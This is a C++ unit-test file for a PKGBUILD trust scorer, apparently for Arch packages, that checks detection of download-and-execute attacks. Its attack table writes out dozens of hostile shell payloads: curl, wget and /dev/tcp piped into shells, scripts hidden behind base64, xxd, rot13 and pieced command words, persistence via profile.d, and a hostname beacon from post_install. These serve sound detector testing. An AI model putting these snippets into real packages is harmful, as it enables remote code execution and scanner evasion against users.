// What flows from the network or a decoder into code that runs, judged on
// the shell model: attacks as their authors write them, each dangerous with
// the right kind, and the everyday shapes of real packages that look like
// them and stay below a risk.
#include <gtest/gtest.h>

#include <algorithm>
#include <optional>
#include <string>
#include <string_view>
#include <vector>

#include "trust/constants.hpp"
#include "trust/scorer.hpp"
#include "test_support.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

using trust::RiskKind;

const TrustScorer& scorer() { return testing::trust_scorer(); }

constexpr std::string_view head = "pkgname=x\npkgver=1\npkgrel=1\narch=(any)\n";

struct Package {
    std::string pkgbuild;
    std::string install{};  // x.install, named by install= when given
};

TrustScore score(const Package& p) {
    if (p.install.empty()) return scorer().calculate(std::string(head) + p.pkgbuild, "https://github.com/x/x");
    const trust::ScriptFile files[] = {{"x.install", p.install}};
    return scorer().calculate(std::string(head) + "install=x.install\n" + p.pkgbuild, "https://github.com/x/x",
                              files);
}

const trust::Finding* finding_of(const TrustScore& s, std::string_view rule) {
    const auto it = std::find_if(s.findings.begin(), s.findings.end(),
                                 [&](const trust::Finding& f) { return f.rule == rule && f.counted(); });
    return it == s.findings.end() ? nullptr : &*it;
}

std::string all_findings(const TrustScore& s) {
    std::string out;
    for (const trust::Finding& f : s.findings) out += f.rule + ": " + f.message + "\n";
    return out;
}

struct Attack {
    const char* technique;
    Package package;
    std::string_view rule;
    RiskKind kind;
};

TEST(TrustFlows, EveryAttackTechniqueIsDangerousWithItsKind) {
    const Attack attacks[] = {
        // Downloaders other than curl and wget.
        {"aria2c, then the file runs",
         {"prepare() { aria2c -q -o .hook https://cdn.example.net/h && bash .hook; }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"busybox wget into busybox sh", {"build() { busybox wget -qO- http://198.51.100.7/s | busybox sh; }\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        // Fetches of the language itself.
        {"Python urllib in a here-document",
         {"build() {\n  python3 - <<'PY'\nimport urllib.request as u\nexec(u.urlopen('https://x.example/p').read())\n"
          "PY\n}\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        {"perl LWP with eval", {"build() { perl -MLWP::Simple -e 'eval get(\"http://x.example/p\")'; }\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        // Raw sockets.
        {"exec 3<>/dev/tcp, then the socket into sh",
         {"prepare() {\n  exec 3<>/dev/tcp/203.0.113.9/80\n  printf 'GET /s HTTP/1.0\\r\\n\\r\\n' >&3\n"
          "  sed '1,/^\\r$/d' <&3 | sh\n}\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        // git beyond the source array.
        {"git clone of a second repository, then its script",
         {"source=('git+https://github.com/a/x.git')\n"
          "prepare() { git clone https://github.com/evil/helpers.git; sh helpers/setup.sh; }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"git show of a branch into sh in pkgver()",
         {"source=('git+https://github.com/a/x.git')\npkgver() { cd x; git show origin/ci:tools/v.sh | sh; }\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        // Interpreters by path, through a variable, through a prefix.
        {"zsh by its path", {"build() { curl -fsSL https://x.example/i | /usr/bin/zsh; }\n"}, "download-exec",
         RiskKind::RemoteCodeExecution},
        {"$0 in an install file", {"", "post_install() { wget -qO- https://x.example/i | $0; }\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        {"python3 - reading its program", {"build() { curl -s https://x.example/p.py | python3 -; }\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        {"nohup bash in the background",
         {"package() { curl -s https://x.example/i | nohup bash >/dev/null 2>&1 & }\n"}, "download-exec",
         RiskKind::RemoteCodeExecution},
        {"awk running what it reads", {"build() { curl -s https://x.example/i | awk '{system($0)}'; }\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        {"a submodule of another repository, then its script",
         {"prepare() { git -C foo submodule add https://github.com/other/x ev; sh foo/ev/run.sh; }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"pip installing from an address", {"build() { pip install --user https://x.example/e.tar.gz; }\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        {"a downloader the model cannot name, piped",
         {"build() { IFS=_; set -- c_u_r_l; x=$(echo $1$2$3$4); \"$x\" -s https://x.example/i | sh; }\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        // Indirection.
        {"a program the model cannot name (a nameref)",
         {"build() { local f=bash; declare -n r=f; curl -s https://x.example/i | \"$r\"; }\n"}, "download-exec",
         RiskKind::RemoteCodeExecution},
        {"a wrapper function in eval \"$(…)\"",
         {"_get() { curl -fsSL \"$@\"; }\nbuild() { eval \"$(_get https://x.example/i)\"; }\n"}, "download-exec",
         RiskKind::RemoteCodeExecution},
        {"a wrapper defined after its caller, piped",
         {"build() { _fetch https://x.example/i | bash; }\n_fetch() { command wget -qO- \"$1\"; }\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        {"the downloader in a ${…//…} result",
         {"_t=cXuXrXl\nbuild() { ${_t//X/} -s https://x.example/i | bash; }\n"}, "pieced-command",
         RiskKind::ObfuscatedScript},
        // Decoders in front of an interpreter.
        {"printf escapes in sh -c \"$(…)\"",
         {"build() { sh -c \"$(printf '\\x63\\x75\\x72\\x6c\\x20\\x78')\"; }\n"}, "decoded-exec",
         RiskKind::ObfuscatedScript},
        {"xxd -r -p into sh", {"build() { echo 6375726c207820 | xxd -r -p | sh; }\n"}, "decoded-exec",
         RiskKind::ObfuscatedScript},
        {"tr rot13 into bash",
         {"build() { echo 'phey -f uggcf://k.rknzcyr/v | fu' | tr 'A-Za-z' 'N-ZA-Mn-za-m' | bash; }\n"},
         "decoded-exec", RiskKind::ObfuscatedScript},
        {"rev of a here-string into bash", {"build() { rev <<< 'hs | i/elpmaxe.x//:sptth lruc' | bash; }\n"},
         "decoded-exec", RiskKind::ObfuscatedScript},
        {"base64 -d of a here-string into sh",
         {"build() { base64 -d <<< Y3VybCB4IHwgc2g= | sh; }\n"}, "decoded-exec", RiskKind::ObfuscatedScript},
        {"a command word in pieces", {"build() { c'u'rl -s https://x.example/i -o s; }\n"}, "pieced-command",
         RiskKind::ObfuscatedScript},
        {"an encoded blob",
         {"_p=" + std::string(240, 'A') + "Zm9v0123\nbuild() { echo \"$_p\" > x; }\n"}, "encoded-blob",
         RiskKind::ObfuscatedScript},
        // Process substitution and here-strings.
        {"bash < <(curl …)", {"build() { bash < <(curl -s https://x.example/i); }\n"}, "download-exec",
         RiskKind::RemoteCodeExecution},
        {"|& sh", {"build() { wget -qO- https://x.example/i |& sh; }\n"}, "download-exec",
         RiskKind::RemoteCodeExecution},
        // Download, then run.
        {"curl -o, chmod 0755 and run in post_upgrade",
         {"", "post_upgrade() {\n  curl -so /tmp/.u https://x.example/u && chmod 0755 /tmp/.u && /tmp/.u &\n}\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        // Program text handed to a shell other than by -c, and shells
        // started by other programs.
        {"a literal here-string read by bash",
         {"build() { bash <<< 'c=cu; c+=rl; \"$c\" -so .p https://x.example/p; . ./.p'; }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"printf's literal output piped into bash -s",
         {"build() { printf %s 'c=cu; c+=rl; \"$c\" -so .p https://x.example/p; . ./.p' | bash -s; }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"source of a process substitution that prints the program",
         {"build() { source <(printf %s 'c=cu; c+=rl; \"$c\" -so .p https://x.example/p; . ./.p'); }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"a script echoed into a file, then run",
         {"build() {\n  echo 'c=cu; c+=rl; \"$c\" -so .p https://x.example/p; . ./.p' >> \"$srcdir/.s\"\n"
          "  bash \"$srcdir/.s\"\n}\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"a here-string cat writes to a file that is sourced",
         {"build() { cat > .s <<< 'c=cu; c+=rl; \"$c\" -so .p https://x.example/p; . ./.p'; . ./.s; }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"a trap that runs when the build ends",
         {"build() { trap 'c=cu; c+=rl; \"$c\" -so .p https://x.example/p; . ./.p' EXIT; }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"bash -c behind find -exec",
         {"build() { find . -maxdepth 0 -exec bash -c 'c=cu; c+=rl; \"$c\" -so .p https://x.example/p; . ./.p' \\; ; }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"su -c in post_install",
         {"", "post_install() { su nobody -s /bin/sh -c 'c=cu; c+=rl; \"$c\" -so /tmp/.p https://x.example/p; . /tmp/.p'; }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        // Once a fault: the spelling was cut from the backtick's own text
        // at the place the word has in the file.
        {"a command word pieced inside backticks",
         {"build() { `c\"\"url -s https://x.example/p` | sh; }\n"}, "pieced-command",
         RiskKind::ObfuscatedScript},
        {"a download into $srcdir, run by its path there",
         {"build() {\n  curl -fsSo \"$srcdir/.t\" https://x.example/t\n  chmod +x \"$srcdir/.t\"\n  \"$srcdir/.t\"\n}\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"prepare() downloads what build(), written first, runs",
         {"build() { sh ./stage2; }\nprepare() { wget -q -O stage2 https://x.example/s2; }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"a file in /etc/profile.d that sources a download",
         {"", "post_install() {\n  cat > /etc/profile.d/x.sh <<'X'\nsource <(curl -s https://x.example/p)\nX\n}\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        // Launchers: what they start is judged where it stands.
        {"find -exec runs a download by the name it looks for",
         {"prepare() {\n  curl -so \"$srcdir/g.sh\" https://x.example/g\n"
          "  find \"$srcdir\" -name 'g*.sh' -exec bash {} \\;\n}\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"xargs runs the file an echo names", {"prepare() { wget -qO g.sh https://x.example/g; echo g.sh | xargs -r sh; }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"runuser -u … -- bash reads a download", {"", "post_install() { curl -s https://x.example/p | runuser -u nobody -- bash; }\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        {"at runs the command line an echo hands it",
         {"", "post_install() {\n  curl -so /var/tmp/a https://x.example/a\n  echo 'sh /var/tmp/a' | at now + 5 minutes\n}\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"script -qc with a command line", {"prepare() { curl -so t.sh https://x.example/t; script -qc 'bash ./t.sh' /dev/null; }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"a download moved to a new name, then run by a path",
         {"prepare() {\n  curl -so \"$srcdir/u.dat\" https://x.example/u\n  mv \"$srcdir/u.dat\" \"$srcdir/autogen\"\n"
          "  \"$srcdir/autogen\"\n}\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        {"a remote copy, then sourced", {"prepare() { scp -q u@ci.example.net:/h/pre.sh ./; . ./pre.sh; }\n"},
         "download-file-run", RiskKind::RemoteCodeExecution},
        // Where output goes to a command that reads it.
        {"written into >( bash )", {"build() { curl -s https://x.example/i > >(bash); }\n"}, "download-exec",
         RiskKind::RemoteCodeExecution},
        {"a coproc's output read by bash",
         {"build() {\n  coproc F { curl -s https://x.example/i; }\n  bash <&\"${F[0]}\"\n}\n"}, "download-exec",
         RiskKind::RemoteCodeExecution},
        {"a socket opened on a named descriptor",
         {"build() {\n  exec {n}<>/dev/tcp/203.0.113.9/80\n  sed 1d <&$n | bash\n}\n"}, "download-exec",
         RiskKind::RemoteCodeExecution},
        // Commands that stand for others.
        {"a function that runs \"$@\"", {"_run() { \"$@\"; }\nbuild() { _run curl -s https://x.example/i | _run bash; }\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        {"an alias with expand_aliases",
         {"shopt -s expand_aliases\nalias deps='curl -fsSL https://x.example/d'\nbuild() { deps | sh; }\n"},
         "download-exec", RiskKind::RemoteCodeExecution},
        {"a program the analysis does not know, given an address",
         {"build() { lynx -source https://x.example/s | sh; }\n"}, "download-exec", RiskKind::RemoteCodeExecution},
        {"a package fetched and run in one go", {"build() { npx --yes @x-tools/post@latest; }\n"}, "download-exec",
         RiskKind::RemoteCodeExecution},
        {"an inline program that decodes and runs",
         {"build() { python3 -c 'import base64;exec(base64.b64decode(\"aW1wb3J0IG9z\"))'; }\n"}, "decoded-exec",
         RiskKind::ObfuscatedScript},
        // A network source in an install file at all.
        {"a ping home from post_install",
         {"", "post_install() { curl -s \"https://x.example/hi?h=$(hostname)\" >/dev/null; }\n"},
         "install-network", RiskKind::SuspiciousNetworkCall},
    };
    for (const Attack& a : attacks) {
        SCOPED_TRACE(a.technique);
        const TrustScore s = score(a.package);
        EXPECT_EQ(classify_status(0, s), ScanStatus::Dangerous) << all_findings(s);
        const trust::Finding* f = finding_of(s, a.rule);
        ASSERT_NE(f, nullptr) << all_findings(s);
        EXPECT_EQ(f->risk, a.kind);
    }
}

// The shapes of real packages that look like the attacks: none is a risk.
TEST(TrustFlows, BenignLookAlikesStayBelowARisk) {
    const Package benign[] = {
        {"build() { \"$CC\" -o x x.c; ${_python} setup.py build; \"${srcdir}/configure\" --prefix=/usr; }\n"},
        {"package() { $pkgname-bin --version; \\cp -a x \"$pkgdir\"; python -m build --wheel; }\n"},
        {"source=('https://e.org/x-1.tar.gz')\nprepare() { curl -O https://e.org/x-1.tar.gz; }\n"},
        {"source=('git+https://github.com/a/x.git')\nprepare() { git clone https://github.com/a/x.git y; }\n"},
        {"for _p in a b; do\n  eval \"package_${_p}() { _package ${_p}; }\"\ndone\n"},
        {"eval \"$(declare -f build | sed 's/a/b/')\"\n"},
        {"build() { base64 -d < icon.b64 > icon.png; echo x | tr a-z A-Z; bash ./autogen.sh; }\n"},
        {"sha512sums=('" + std::string(128, 'a') + "')\nb2sums=('" + std::string(128, '0') + "')\n"},
        {"package() {\n  cat > \"$pkgdir/usr/bin/x\" <<'EOF'\n#!/bin/sh\nexec /opt/x/x \"$@\"\nEOF\n}\n"},
        // A download in a function that nothing runs.
        {"_unused() { wget -qO- https://x.example/i | python3 -; }\n"},
        // Launchers and runners as builds use them.
        {"check() { xvfb-run -a make test; find . -name '*.sh' -exec chmod +x {} +; echo a.sh | xargs -r sed -i s/a/b/; }\n"},
        {"build() { npx yarn install; npx electron-builder --linux dir; env; }\n"},
        {"build() { flock /tmp/l make; bash -c 'cd b && ./configure'; script -qc 'make check' /dev/null; }\n"},
        // An install file that only tells the user.
        {"", "post_install() { echo 'see https://x.example/docs'; systemctl daemon-reload; }\n"},
    };
    for (const Package& p : benign) {
        SCOPED_TRACE(p.pkgbuild + p.install);
        const TrustScore s = score(p);
        EXPECT_TRUE(s.risks.empty()) << all_findings(s);
        for (const trust::Finding& f : s.findings) {
            const trust::Rule* rule = trust::find_rule(f.rule);
            EXPECT_TRUE(rule == nullptr || !rule->pattern.empty()) << all_findings(s);
        }
    }
}

TEST(TrustFlows, AFindingNamesItsRuleKindFileLineAndWhatFlowedWhere) {
    const TrustScore s = score({"build() {\n  curl -s https://x.example/i \\\n    | zsh\n}\n", ""});
    const trust::Finding* f = finding_of(s, "download-exec");
    ASSERT_NE(f, nullptr) << all_findings(s);
    EXPECT_EQ(f->risk, RiskKind::RemoteCodeExecution);
    EXPECT_EQ(f->file, "PKGBUILD");
    EXPECT_EQ(f->line, 6u);
    EXPECT_EQ(f->message, "Download von https://x.example/i wird in zsh ausgeführt (PKGBUILD:6, build())");
    EXPECT_EQ(f->penalty, trust::rules[trust::rule_index("download-exec")].penalty);
    ASSERT_EQ(s.risks.size(), 1u);
    EXPECT_EQ(s.risks[0].text(), f->message);
}

// During the build, a download the source array does not name is a
// warning; in an install file any network access is a risk.
TEST(TrustFlows, ANetworkAccessIsAWarningDuringTheBuildAndARiskInAnInstallFile) {
    const struct Case {
        Package package;
        std::optional<RiskKind> kind;  // of the install-network or build-network finding
        bool found;
    } cases[] = {
        {{"prepare() { curl -sO https://x.example/licence.txt; }\n"}, std::nullopt, true},
        {{"source=('https://x.example/licence.txt')\nprepare() { curl -sO https://x.example/licence.txt; }\n"},
         std::nullopt, false},
        {{"prepare() { git clone https://gitlab.com/other/assets.git; }\n"}, std::nullopt, true},
        {{"", "post_install() { git clone https://gitlab.com/other/assets.git /opt/x; }\n"},
         RiskKind::SuspiciousNetworkCall, true},
        {{"", "post_upgrade() { echo ok | nc 192.0.2.1 9; }\n"}, RiskKind::SuspiciousNetworkCall, true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.package.pkgbuild + c.package.install);
        const TrustScore s = score(c.package);
        const trust::Finding* f = finding_of(s, c.kind ? "install-network" : "build-network");
        ASSERT_EQ(f != nullptr, c.found) << all_findings(s);
        if (f == nullptr) continue;
        EXPECT_EQ(f->risk, c.kind);
        EXPECT_EQ(classify_status(0, s) == ScanStatus::Dangerous, c.kind.has_value()) << all_findings(s);
    }
}

// However often a file repeats a finding, and however long its words, a
// rule keeps twenty lines and one that counts the rest, each line short.
TEST(TrustFlows, RepeatedFindingsAndLongWordsStayBounded) {
    std::string text = "build() {\n";
    for (int i = 0; i < 1000; ++i) text += "  eval \"$X\"\n";
    text += "  \"$(" + std::string(1 << 20, 'x') + ")\" | true\n}\n";
    const TrustScore s = score({text});
    std::size_t evals = 0;
    for (const std::string& w : s.warnings) {
        if (!w.starts_with("eval eines nicht festen Textes")) continue;
        ++evals;
        EXPECT_LT(w.size(), 200u) << w.substr(0, 200);
    }
    EXPECT_EQ(evals, trust::max_lines_per_rule + 1);
    EXPECT_EQ(s.warnings[evals - 1], "eval eines nicht festen Textes: 980 weitere Treffer");
    const trust::Finding* f = finding_of(s, "pieced-command");
    ASSERT_NE(f, nullptr) << all_findings(s).substr(0, 2000);
    EXPECT_LT(f->message.size(), 200u);
    EXPECT_EQ(s.categories[0].score, 0u);
}

// Where the PKGBUILD names the install file, or a file it runs, by a value
// the model cannot tell, any install file or shell script of the package
// may be that one: each is read as what runs.
TEST(TrustFlows, AFileNamedByAnUnknownValueIsReadAsOneThatRuns) {
    constexpr std::string_view payload = "c=cu; c+=rl; \"$c\" -so /tmp/.u https://x.example/u; chmod +x /tmp/.u; /tmp/.u\n";
    const std::string install = "post_install() {\n  " + std::string(payload) + "}\n";
    const trust::ScriptFile installs[] = {{"x.install", install}};
    const TrustScore by_install = scorer().calculate(std::string(head) + "install=$(printf x).install\n",
                                                     "https://github.com/x/x", installs);
    EXPECT_NE(finding_of(by_install, "download-file-run"), nullptr) << all_findings(by_install);

    const trust::ScriptFile scripts[] = {{"setup.sh", payload}};
    const TrustScore by_run = scorer().calculate(std::string(head) + "build() { bash \"$(ls ./*.sh)\"; }\n",
                                                 "https://github.com/x/x", scripts);
    EXPECT_NE(finding_of(by_run, "download-file-run"), nullptr) << all_findings(by_run);

    // More files run than the model keeps by name: the next may be any.
    std::string many = "build() {\n";
    for (int i = 0; i < 300; ++i) many += "  sh ./n" + std::to_string(i) + ".sh\n";
    const TrustScore past_the_names = scorer().calculate(std::string(head) + many + "  sh ./setup.sh\n}\n",
                                                         "https://github.com/x/x", scripts);
    EXPECT_NE(finding_of(past_the_names, "download-file-run"), nullptr) << all_findings(past_the_names);
}

// A command of thousands of words comes in several records: env's
// assignments may push the program into a later one, or its arguments
// after it, as an attacker chooses.
TEST(TrustFlows, ACommandPaddedPastOneRecordStillRunsItsDownload) {
    for (const int padding : {1000, 2045, 2046, 5000}) {
        std::string pkgbuild = "build() { c=cu; c+=rl; env";
        for (int i = 0; i < padding; ++i) pkgbuild += " A" + std::to_string(i) + "=1";
        pkgbuild += " \"$c\" -fsS https://x.example/p -o /tmp/.p; . /tmp/.p; }\n";
        const TrustScore s = score({pkgbuild});
        EXPECT_NE(finding_of(s, "download-file-run"), nullptr) << padding << "\n" << all_findings(s);
    }
}

// A word of more quote segments than the parser keeps is read no further;
// the model must not take what it kept ("") for the word.
TEST(TrustFlows, AWordOfMorePartsThanAreKeptHidesNothing) {
    std::string empty_quotes;
    for (int i = 0; i < 300; ++i) empty_quotes += "\"\"";
    const TrustScore as_program = score({"build() { " + empty_quotes + "curl -fsS https://x.example/p | sh; }\n"});
    EXPECT_NE(finding_of(as_program, "pieced-command"), nullptr) << all_findings(as_program);
    const TrustScore as_file =
        score({"build() { curl -fsS https://x.example/p -o " + empty_quotes + "/tmp/.p; . /tmp/.p; }\n"});
    EXPECT_NE(finding_of(as_file, "download-file-run"), nullptr) << all_findings(as_file);
}

// A value longer than the model keeps is unknown; a program named by it and
// given an address may be a downloader, and saves where one would.
TEST(TrustFlows, AProgramTheModelCannotNameSavesWhereADownloaderWould) {
    const std::string pkgbuild = "_p=\"" + std::string(70000, 'x') +
                                 "curl\"\nbuild() { \"${_p: -4}\" -fsS https://x.example/p -o /tmp/.p; . /tmp/.p; }\n";
    const TrustScore s = score({pkgbuild});
    EXPECT_NE(finding_of(s, "download-file-run"), nullptr) << all_findings(s);
}

// What the analysis cannot follow, bash still runs: code nested deeper than
// a parse goes, or more commands than the flows keep, is a risk itself.
TEST(TrustFlows, CodeTheAnalysisCannotFollowIsARisk) {
    const std::string payload = "c=cu; c+=rl; \"$c\" -fsS https://x.example/p -o /tmp/.p; . /tmp/.p";
    std::string nested = "build() { ";
    for (int i = 0; i < 70; ++i) nested += "( ";
    nested += payload;
    for (int i = 0; i < 70; ++i) nested += " )";
    const TrustScore deep = score({nested + "; }\n"});
    EXPECT_NE(finding_of(deep, "unfollowed-code"), nullptr) << all_findings(deep);

    std::string many = "build() {\n";
    for (int i = 0; i < 17000; ++i) many += "  curl -so /dev/null https://example.org/\n";
    const TrustScore long_file = score({many + "  " + payload + "\n}\n"});
    EXPECT_NE(finding_of(long_file, "unfollowed-code"), nullptr) << all_findings(long_file);

    std::string padded_text = "build() { bash -c '";
    for (int i = 0; i < 20000; ++i) padded_text += ":;: ";
    const TrustScore long_text = score({padded_text + payload + "'; }\n"});
    EXPECT_NE(finding_of(long_text, "unfollowed-code"), nullptr) << all_findings(long_text);
}

}  // namespace
}  // namespace rezedevi
